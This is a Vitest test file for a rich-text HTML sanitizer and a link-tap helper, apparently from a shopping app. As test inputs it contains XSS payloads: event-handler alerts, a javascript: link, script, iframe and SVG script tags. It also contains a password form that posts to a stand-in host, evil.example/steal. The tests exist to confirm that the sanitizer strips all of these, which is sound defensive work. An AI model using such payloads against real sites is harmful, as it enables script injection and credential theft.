// @vitest-environment jsdom
// DOMPurify needs a faithful DOM; the unit tests' default DOM is not one.
import { describe, expect, it } from 'vitest';
import { richTextLink, sanitizeRichText } from './richText';

/**
 * Loads the sanitizer's output into a detached div, so the tests query real elements and
 * attributes instead of matching the markup as a string.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('sanitizeRichText', () => {
  it('keeps text and pictures, drops handlers, script addresses, scripts, frames and style sheets', () => {
    const out = parse(
      sanitizeRichText(
        '<p onclick="alert(1)">鞋面透气</p>' +
          '<img src="/a.png" onerror="alert(2)">' +
          '<a href="javascript:alert(3)">链接</a>' +
          '<script>alert(4)</script><iframe src="https://x"></iframe>' +
          '<svg><script>alert(5)</script></svg>' +
          '<style>body{display:none}</style>' +
          '<p>尾段</p>',
      ),
    );
    // The second paragraph comes last in the input, so finding it shows that removing the script,
    // frame and style blocks did not swallow what follows them.
    expect(out.textContent).toContain('鞋面透气');
    expect(out.textContent).toContain('尾段');
    expect(out.querySelectorAll('script, iframe, style')).toHaveLength(0);
    // Attribute names are gathered from every remaining element, so a handler left on any tag
    // fails the next check, not only one on the paragraph or picture.
    const attrs = [...out.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name));
    expect(attrs.filter((n) => n.startsWith('on'))).toEqual([]);
    // Holds whether the sanitizer drops the href or the whole link, since either way the fallback
    // is an empty string.
    expect(out.querySelector('a')?.getAttribute('href') ?? '').not.toMatch(/javascript:/i);
    expect(out.querySelector('img')?.getAttribute('src')).toBe('/a.png');
  });

  it('fits every picture to the width, whatever its own style and letter case', () => {
    const out = parse(sanitizeRichText('<IMG SRC="/b.png" style="width:3000px"><img src="/c.png">'));
    // An exact match proves the picture's own style is replaced, not extended: width:3000px is
    // gone from the first, and the second gains a style it never had.
    expect([...out.querySelectorAll('img')].map((i) => i.getAttribute('style'))).toEqual([
      'max-width:100%;height:auto',
      'max-width:100%;height:auto',
    ]);
  });

  it.each([
    ['no text', undefined],
    ['an empty text', ''],
    ['a number', 5],
  ])('gives an empty text for %s', (_n, input) => {
    expect(sanitizeRichText(input)).toBe('');
  });
});

describe('forms and links in rich text', () => {
  it('drops forms and every control, keeping the text around them', () => {
    const out = parse(
      sanitizeRichText(
        '<p>前</p><form action="https://evil.example/steal" method="post"><input name="pw" type="password">' +
          '<textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example">领取</button></form>' +
          '<input type="image" src="x"><p>后</p>',
      ),
    );
    expect(out.querySelectorAll('form, input, button, textarea, select, option')).toHaveLength(0);
    expect(out.textContent).toContain('前');
    expect(out.textContent).toContain('后');
  });

  // Relative and tel: addresses still count as links, so the caller cancels the tap, but their
  // null url leaves nothing to open.
  it.each([
    ['an https link', '<a href="https://shop.example/x"><b>看看</b></a>', { link: true, url: 'https://shop.example/x' }],
    ['an http link', '<a href="http://shop.example/y">看看</a>', { link: true, url: 'http://shop.example/y' }],
    ['a relative link', '<a href="/pages/x">看看</a>', { link: true, url: null }],
    ['a link of another scheme', '<a href="tel:10086">看看</a>', { link: true, url: null }],
    ['text outside links', '<p><b>看看</b></p>', { link: false, url: null }],
  ])('a tap on %s', (_n, html, want) => {
    const box = parse(sanitizeRichText(html));
    // In the https row the tap starts on the bold text and closest climbs to the link around it.
    // Rows without bold text start on the link itself, which closest also matches.
    expect(richTextLink(box.querySelector('b') ?? box.querySelector('a'))).toEqual(want);
  });
});
